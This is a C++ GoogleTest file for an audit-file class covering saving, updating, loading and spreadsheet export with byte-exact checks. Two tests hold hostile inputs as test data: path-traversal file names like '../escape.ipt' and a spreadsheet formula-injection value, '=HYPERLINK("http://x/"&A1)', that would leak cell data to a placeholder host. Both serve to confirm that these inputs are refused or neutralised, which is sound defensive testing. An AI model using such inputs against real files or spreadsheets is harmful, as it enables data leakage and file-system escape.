/*
 * Saves, updates, loads and exports audit files against real files in a temporary home folder,
 * then compares bytes and log lines. A sample audit from fill() goes through save(), which writes
 * the whole file, or update(), which puts rows of the add list into a file that is already there.
 * A second IptFile often loads the result, so the check rests on the disk and not on what the
 * first object remembers. The size limit and the injected file faults are shared state outside the
 * objects, so a test has to undo them before it ends.
 */
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdio>
#include <filesystem>

#include "TestSupport.h"
#include "core/DataFile.h"
#include "core/DataInput.h"
#include "core/Logger.h"
#include "data/IptFile.h"
#include "platform/Platform.h"

using testing_support::ko;
using testing_support::readFile;
using testing_support::TempHome;
using testing_support::writeFile;

namespace {

// The data-file limit lowered for a test while it lives.
struct DataFileLimit {
  explicit DataFileLimit(uint64_t bytes) { datainput::setMaxFileBytesForTesting(bytes); }
  // Zero ends the lowering and does not bring back an earlier value, so two of these must not be
  // nested.
  ~DataFileLimit() { datainput::setMaxFileBytesForTesting(0); }
};

// Leaves the add list empty on purpose, so a test can add rows there and tell them from the saved
// ones. The exact texts matter: ExportText and SaveUpdateLoad compare them byte for byte.
void fill(IptFile& ipt) {
  ipt.headerTable().addRowText("1\t20261223_101500\t-", "\t");
  ipt.userInfo().addRowText(ko("감사팀\tPC01\tkim\tIntel Core i7\tWindows 10 Professional\t1\t-"), "\t");
  ipt.swList().addRowText("0\t-\t-\t-\t-\t-\tMicrosoft\tWindows 10 Professional\t0\tC:\\WINDOWS", "\t");
  ipt.swList().addRowText(
      "1001\tMicrosoft Corporation\tOffice\t14\tWinWord.exe\tWINWORD.EXE\tMicrosoft\tWord "
      "2010\t200000\tC:\\Office",
      "\t");
  ipt.keyList().addRowText("ACME\tTool\t2\ttool.exe\ttool.exe\tC:\\Tools", "\t");
}

TEST(IptFile, SaveUpdateLoad) {
  TempHome home;
  IptFile ipt;
  fill(ipt);
  ASSERT_TRUE(ipt.save("group_pc.ipt"));
  const std::string path = home.file("CheckOut/IPT/group_pc.ipt");
  EXPECT_EQ(testing_support::nativePath(ipt.path()), path);
  std::string before = readFile(path);
  // An empty list still gets both its markers, which gives a later update the place for its rows.
  EXPECT_NE(before.find("#ADDLIST_START\r\n#ADDLIST_END\r\n"), std::string::npos);
  // rfind with position 0 can match at the very start and nowhere else, so 0 means "begins with".
  EXPECT_EQ(before.rfind("#HEADER_START\r\n1\t20261223_101500\t-\r\n#HEADER_END\r\n#USERINFO_START\r\n", 0),
            0u);

  ipt.addList().addRowText("X\tY\t1\tx.exe\tx.exe\tC:\\X", "\t");
  ASSERT_TRUE(ipt.update());
  std::string after = readFile(path);
  // The end marker with its CR LF is 14 bytes. Cutting these off the old text and adding the row
  // and the marker again gives the whole expected file, so a change anywhere else would show.
  EXPECT_EQ(after, before.substr(0, before.size() - std::string("#ADDLIST_END\r\n").size()) +
                       "X\tY\t1\tx.exe\tx.exe\tC:\\X\r\n#ADDLIST_END\r\n");

  IptFile again;
  ASSERT_TRUE(again.load(path));
  EXPECT_EQ(again.swList().rowCount(), 2);
  EXPECT_EQ(again.keyList().rowCount(), 1);
  ASSERT_EQ(again.addList().rowCount(), 1);
  EXPECT_EQ(again.addList().cell(0, "PATH"), "C:\\X");
  EXPECT_EQ(again.userInfo().cell(0, "GROUP_NAME"), ko("감사팀"));
  // Saving twice under one name rewrites the file.
  ASSERT_TRUE(again.save("group_pc.ipt"));
  // The loaded object writes its added row as part of a full save, and the bytes equal those the
  // update left: both ways of writing give one layout.
  EXPECT_EQ(readFile(path), after);
}

// No audit file is made that the readers would refuse: a save over the
// limit of a data file fails before it replaces anything and names the
// limit; at the limit it is saved and loads.
TEST(IptFile, ASaveOverTheDataFileLimitFailsAndReplacesNothing) {
  TempHome home;
  IptFile ipt;
  fill(ipt);
  ASSERT_TRUE(ipt.save("g_pc.ipt"));
  const std::string path = home.file("CheckOut/IPT/g_pc.ipt");
  const std::string saved = readFile(path);
  ipt.keyList().addRowText("ACME\tMore\t2\tmore.exe\tmore.exe\tC:\\More", "\t");
  // Measured after the extra row went in, so this is the size of the coming save. That row takes
  // 39 bytes with its CR LF, so the file on disk is 39 bytes smaller and still loads under a limit
  // of needed - 1.
  const uint64_t needed = sectionedText(ipt.sections(), false).size();
  {
    DataFileLimit limit(needed - 1);
    LogCapture log;
    EXPECT_FALSE(ipt.save("g_pc.ipt"));
    EXPECT_EQ(log.lines(),
              std::vector<std::string>{"IPT CREATE FAIL : larger than " + std::to_string(needed - 1) +
                                       " bytes, the limit of a data file"});
    EXPECT_EQ(readFile(path), saved);
    int files = 0;
    // The cast to void keeps the compiler from warning about the unused loop variable.
    for (auto& e : std::filesystem::directory_iterator(home.file("CheckOut/IPT"))) (void)e, ++files;
    EXPECT_EQ(files, 1) << "no temporary file is left";

    IptFile loaded;
    ASSERT_TRUE(loaded.load(path));
    // One cell of `needed` characters is over the limit by itself, whatever else the file holds.
    loaded.addList().addRowText(std::string(needed, 'x') + "\tY\t1\tx.exe\tx.exe\tC:\\X", "\t");
    log.clear();
    EXPECT_FALSE(loaded.update());
    EXPECT_EQ(log.lines(),
              std::vector<std::string>{"IPT UPDATE FAIL : larger than " + std::to_string(needed - 1) +
                                       " bytes, the limit of a data file"});
    EXPECT_EQ(readFile(path), saved);
  }
  // The limit is inclusive: a file of exactly this many bytes is written and read back.
  DataFileLimit limit(needed);
  ASSERT_TRUE(ipt.save("g_pc.ipt"));
  EXPECT_EQ(readFile(path).size(), needed);
  IptFile back;
  EXPECT_TRUE(back.load(path));
}

TEST(IptFile, UpdateNeedsASavedOrLoadedFile) {
  TempHome home;
  IptFile ipt;
  ipt.addList().addRowText("X\tY\t1\tx.exe\tx.exe\tC:\\X", "\t");
  // A new object has no file to put the row into, so a filled add list is not enough.
  EXPECT_FALSE(ipt.update());
}

// An audit file as another writer may leave it: text outside the sections, a
// row the reader refuses, LF-only line ends, and a line after the last section.
const char* const kUntidy =
    "written by hand\r\n"
    "#HEADER_START\r\n1\t20261223_101500\t-\r\n#HEADER_END\r\n"
    "between sections\n"
    "#USERINFO_START\ng\tp\tu\tc\to\t1\t-\n#USERINFO_END\n"
    "#SWLIST_START\r\nshort\trow\r\n#SWLIST_END\r\n"
    "#KEYLIST_START\r\n#KEYLIST_END\r\n"
    "#ADDLIST_START\r\nA\tB\t1\ta.exe\ta.exe\tC:\\A\r\n#ADDLIST_END\r\n"
    "after the end\r\n";

TEST(IptFile, UpdateKeepsTheBytesAroundTheAddedRows) {
  TempHome home;
  const std::string path = home.file("untidy.ipt");
  const std::string before = kUntidy;
  writeFile(path, before);
  IptFile ipt;
  ASSERT_TRUE(ipt.load(path));
  // The row has two cells and is refused by the table, but its text must survive the update below
  // all the same.
  EXPECT_EQ(ipt.swList().rowCount(), 0);
  ipt.addList().addRowText("X\tY\t2\tx.exe\tx.exe\tC:\\X", "\t");
  ASSERT_TRUE(ipt.update());
  const std::string row = "A\tB\t1\ta.exe\ta.exe\tC:\\A\r\n";
  const size_t rows = before.find(row);
  std::string expected = before;
  // The new row belongs right behind the last old one, which is just before the end marker.
  // Everything else stays equal to the input, the LF-only lines and the text outside the sections
  // included.
  expected.insert(rows + row.size(), "X\tY\t2\tx.exe\tx.exe\tC:\\X\r\n");
  EXPECT_EQ(readFile(path), expected);
  // The recorded places follow the new section: a second update adds again.
  ipt.addList().addRowText("Z\tW\t3\tz.exe\tz.exe\tC:\\Z", "\t");
  ASSERT_TRUE(ipt.update());
  IptFile again;
  ASSERT_TRUE(again.load(path));
  // One row from the file and one from each update. Had the second update written the first one's
  // row again, there would be four.
  ASSERT_EQ(again.addList().rowCount(), 3);
  EXPECT_EQ(again.addList().cell(2, "PATH"), "C:\\Z");
  EXPECT_EQ(readFile(path).substr(0, rows), before.substr(0, rows));
}

TEST(IptFile, AFailedUpdateIsLoggedAndTheNextOneTriesAgain) {
  TempHome home;
  IptFile ipt;
  fill(ipt);
  ASSERT_TRUE(ipt.save("g_p.ipt"));
  const std::string path = ipt.path();
  const std::string saved = readFile(path);
  ipt.addList().addRowText("X\tY\t1\tx.exe\tx.exe\tC:\\X", "\t");

  // The file has gone away.
  ASSERT_EQ(std::rename(path.c_str(), home.file("aside").c_str()), 0);
  {
    LogCapture log;
    EXPECT_FALSE(ipt.update());
    // An update does not make a missing file anew; it reports the system's error text.
    EXPECT_EQ(log.lines(), std::vector<std::string>{"IPT UPDATE FAIL : No such file or directory"});
  }
  // Another writer moved the section: nothing is written over it.
  const std::string moved = "moved\r\n" + saved;
  writeFile(path, moved);
  {
    LogCapture log;
    EXPECT_FALSE(ipt.update());
    ASSERT_EQ(log.lines().size(), 1u);
    EXPECT_EQ(log.lines()[0], "IPT UPDATE FAIL : the file changed since it was read: " + path);
    EXPECT_EQ(readFile(path), moved);
  }
  // With the file back as it was saved, the same object updates it.
  writeFile(path, saved);
  // The two failures lost neither the added row nor the recorded places, so no new load is needed.
  ASSERT_TRUE(ipt.update());
  IptFile again;
  ASSERT_TRUE(again.load(path));
  ASSERT_EQ(again.addList().rowCount(), 1);
  EXPECT_EQ(again.addList().cell(0, "EXE_FILE"), "x.exe");
}

TEST(IptFile, RefusesNamesThatAreNoPlainFileName) {
  TempHome home;
  for (const std::string name : {"../escape.ipt", "a/b.ipt", "..", "...", ""}) {
    LogCapture log;
    IptFile ipt;
    EXPECT_FALSE(ipt.save(name)) << name;
    ASSERT_EQ(log.lines().size(), 1u) << name;
    // Just the prefix is compared, as the reason behind it may differ from name to name.
    EXPECT_EQ(log.lines()[0].rfind("IPT CREATE FAIL : ", 0), 0u) << name;
  }
  // This is where "../escape.ipt" would land, seen from CheckOut/IPT.
  EXPECT_FALSE(testing_support::exists(home.file("CheckOut/escape.ipt")));
  IptFile korean;
  EXPECT_TRUE(korean.save(ko("감사팀_김철수.ipt")));
  EXPECT_TRUE(testing_support::exists(home.file("CheckOut/IPT/감사팀_김철수.ipt")));
}

TEST(IptFile, FolderThatCannotBeMade) {
  TempHome home;
  // A plain file of that name keeps the folder from being made.
  writeFile(home.file("CheckOut"), "a plain file where the folder should be");
  LogCapture log;
  IptFile ipt;
  EXPECT_FALSE(ipt.save("x.ipt"));
  EXPECT_EQ(log.lines(), std::vector<std::string>{"DIRECTORY CREATE FAIL : x.ipt"});
}

// An audit file on a read-only share, a CD or of another user: it cannot be
// opened for writing, but it loads; only one that cannot be read does not.
TEST(IptFile, FileThatCannotBeOpenedForWritingLoads) {
  TempHome home;
  IptFile ipt;
  fill(ipt);
  ASSERT_TRUE(ipt.save("ro.ipt"));
  const std::string path = home.file("CheckOut/IPT/ro.ipt");
  // The fault waits for one opening of ro.ipt for writing. It must still be pending after the
  // load, which proves that the loader never asked for write access.
  platform::injectFileFault(platform::FileStep::OpenForWriting, "ro.ipt", 1, EACCES);
  LogCapture log;
  IptFile readOnly;
  EXPECT_TRUE(readOnly.load(path));
  EXPECT_EQ(platform::pendingFileFaults(), 1) << "the loader opened the file for writing";
  // The unused fault has to go, or it would stay armed for later code.
  platform::clearFileFaults();
  EXPECT_TRUE(log.lines().empty()) << log.lines().front();
  EXPECT_EQ(readOnly.swList().rowCount(), ipt.swList().rowCount());

  platform::injectFileFault(platform::FileStep::Open, "ro.ipt", 1, EACCES);
  IptFile unreadable;
  EXPECT_FALSE(unreadable.load(path));
  platform::clearFileFaults();
  EXPECT_EQ(log.lines(), std::vector<std::string>{"IPT FILE OPEN FAIL : " + platform::errorText(EACCES)});
}

TEST(IptFile, ExportText) {
  TempHome home;
  IptFile ipt;
  fill(ipt);
  ipt.addList().addRowText("X\tY\t1\tx.exe\tx.exe\tC:\\X", "\t");
  ASSERT_TRUE(ipt.exportText(home.file("out.xls")));
  // The first cell of a list row tells its list: 1 for the software list, 2 for the key list, 3
  // for the add list. Software rows show the display company and name ("Microsoft", "Word 2010"),
  // not "Microsoft Corporation" and "Office". List rows end with a tab before the CR LF, the
  // heading does not.
  EXPECT_EQ(readFile(home.file("out.xls")),
            ko("그룹명\tPC명\t사용자명\tPC기종\tOS명\tPC종류\r\n"
               "감사팀\tPC01\tkim\tIntel Core i7\tWindows 10 Professional\t조립 PC\r\n"
               "\r\n"
               "구분\t저작권사\t프로그램명\t버전\t원본파일명\t실행파일명\t파일경로\r\n"
               "1\tMicrosoft\tWindows 10 Professional\t-\t-\t-\tC:\\WINDOWS\t\r\n"
               "1\tMicrosoft\tWord 2010\t14\tWinWord.exe\tWINWORD.EXE\tC:\\Office\t\r\n"
               "2\tACME\tTool\t2\ttool.exe\ttool.exe\tC:\\Tools\t\r\n"
               "3\tX\tY\t1\tx.exe\tx.exe\tC:\\X\t\r\n"));
  LogCapture log;
  EXPECT_FALSE(ipt.exportText(home.file("no/folder/out.xls")));
  ASSERT_EQ(log.lines().size(), 1u);
  EXPECT_EQ(log.lines()[0], "IPT EXCEL CREATE FAIL : No such file or directory");
}

TEST(IptFile, BrandPcExport) {
  TempHome home;
  IptFile ipt;
  ipt.userInfo().addRowText("g\tp\tu\tc\to\t0\t-", "\t");
  ASSERT_TRUE(ipt.exportText(home.file("o.txt")));
  std::string text = readFile(home.file("o.txt"));
  EXPECT_NE(text.find(ko("\tc\to\t브랜드 PC\r\n\r\n")), std::string::npos);
  // A software row would begin a line with "1" and a tab; empty lists give none.
  EXPECT_EQ(text.find("\r\n1\t"), std::string::npos);
}

TEST(IptFile, ExportQuotesCellsThatASpreadsheetWouldEvaluate) {
  TempHome home;
  IptFile ipt;
  ipt.userInfo().addRowText("g\tp\t@evil\tc\to\t1\t-", "\t");
  // The first cell begins with "=" and gets an apostrophe in front, as the "@" above does. The
  // cells "-" and "-1" begin with a minus and must come out unchanged.
  ipt.keyList().addRowText("=HYPERLINK(\"http://x/\"&A1)\tP\t-\t-1\tk.exe\tC:\\K", "\t");
  ASSERT_TRUE(ipt.exportText(home.file("o.xls")));
  const std::string text = readFile(home.file("o.xls"));
  EXPECT_NE(text.find(ko("g\tp\t'@evil\tc\to\t조립 PC\r\n")), std::string::npos) << text;
  EXPECT_NE(text.find("\r\n2\t'=HYPERLINK(\"http://x/\"&A1)\tP\t-\t-1\tk.exe\tC:\\K\t\r\n"),
            std::string::npos)
      << text;
}

}  // namespace
